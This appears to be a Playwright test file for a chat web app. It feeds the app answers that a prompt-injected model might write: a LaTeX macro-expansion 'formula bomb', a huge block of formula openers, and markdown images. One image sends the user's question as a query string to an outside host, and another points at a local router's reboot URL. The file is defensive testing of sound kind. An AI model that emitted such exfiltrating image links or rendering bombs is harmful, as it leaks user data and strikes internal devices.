import { test, expect, shot } from './fixtures';
import { ChatPage, signedInUser } from './pages/chat_page';
import { HistoryDrawerPanel } from './pages/history_drawer';
import type { Page } from '@playwright/test';

// Answers a model steered by injected text could write: a formula that
// expands without end, a huge block of formula openers, and an image that
// would carry the question to a foreign host.

/** Starts recording the page's long tasks; read them with `longestTask`. */
async function watchLongTasks(page: Page): Promise<void> {
  await page.addInitScript(() => {
    const w = window as unknown as { __longTasks: number[] };
    w.__longTasks = [];
    new PerformanceObserver((list) => {
      for (const e of list.getEntries()) w.__longTasks.push(e.duration);
    }).observe({ type: 'longtask', buffered: true });
  });
}

async function longestTaskSince(page: Page, mark: number): Promise<number> {
  return page.evaluate((from) => Math.max(0, ...(window as unknown as { __longTasks: number[] }).__longTasks.slice(from)), mark);
}

async function taskCount(page: Page): Promise<number> {
  return page.evaluate(() => (window as unknown as { __longTasks: number[] }).__longTasks.length);
}

const bomb = `$\\def\\a{${'x'.repeat(200)}}${'\\a'.repeat(300)}$`;

test.describe('hostile answers', () => {
  test('a formula bomb streams in and reopens without holding the page', async ({ page, backend, settings }) => {
    await watchLongTasks(page);
    await signedInUser(backend, settings);
    await page.goto('./');
    const chat = new ChatPage(page);
    await chat.open();
    const mark = await taskCount(page);
    await chat.scenario({ answer: `公式如下：${bomb} 完。`, chunkSize: 8, chunkDelayMs: 5 }, backend);
    await chat.ask('写一个公式');
    await chat.waitForAnswerEnd();
    await expect(chat.lastAnswer).toContainText('完。');
    await expect(chat.lastAnswer.locator('.md-math-fallback')).toHaveCount(1);
    expect(await longestTaskSince(page, mark)).toBeLessThan(200);
    await shot(page, 'hostile-formula-bomb');

    // The saved answer, drawn anew on the next start.
    const again = await taskCount(page);
    await page.reload();
    await chat.open();
    const drawer = new HistoryDrawerPanel(page);
    await drawer.open();
    await drawer.row('写一个公式').click();
    await expect(chat.lastAnswer).toContainText('完。');
    expect(await longestTaskSince(page, again)).toBeLessThan(200);
  });

  test('a stored answer of 30 000 characters of formula openers reopens without holding the page', async ({ page, backend, settings }) => {
    await watchLongTasks(page);
    const token = await signedInUser(backend, settings);
    const answer = `${'$$x\n'.repeat(7500)}完。`;
    await backend.post('/__test/chat/seed', { token, sessions: [{ title: '很多公式', updatedAt: Date.now() - 60_000, qas: [{ question: '写很多公式', answer }] }] });
    await page.goto('./');
    const chat = new ChatPage(page);
    await chat.open();
    const drawer = new HistoryDrawerPanel(page);
    await drawer.open();
    const mark = await taskCount(page);
    await drawer.row('很多公式').click();
    await expect(chat.lastAnswer).toContainText('完。');
    await expect(chat.lastAnswer).toContainText('$$x $$x');
    expect(await longestTaskSince(page, mark)).toBeLessThan(200);
    await shot(page, 'hostile-formula-openers-reopened');
  });

  test('a foreign image waits for a tap; a local one never loads', async ({ page, backend, settings }) => {
    const requested: string[] = [];
    await page.route(/^https?:\/\/(img\.example|192\.168\.1\.1)\//, async (route) => {
      requested.push(route.request().url());
      // A 1x1 transparent PNG.
      await route.fulfill({ contentType: 'image/png', body: Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=', 'base64') });
    });
    await signedInUser(backend, settings);
    await page.goto('./');
    const chat = new ChatPage(page);
    await chat.open();
    await chat.scenario({ answer: '看这张图：\n\n![p](https://img.example/pixel.png?q=写一个秘密)\n\n还有 ![r](http://192.168.1.1/reboot)' }, backend);
    await chat.ask('写一个秘密');
    await chat.waitForAnswerEnd();
    const held = chat.lastAnswer.getByRole('button', { name: /img\.example/ });
    await expect(held).toBeVisible();
    await expect(chat.lastAnswer).toContainText('192.168.1.1');
    await shot(page, 'hostile-image-held');
    expect(requested).toEqual([]);

    await held.click();
    await expect(chat.lastAnswer.locator('img.md-img')).toHaveCount(1);
    await expect.poll(() => requested.length).toBe(1);
    expect(requested[0]).toContain('img.example/pixel.png');
    expect(requested.some((u) => u.includes('192.168.1.1'))).toBe(false);
  });
});
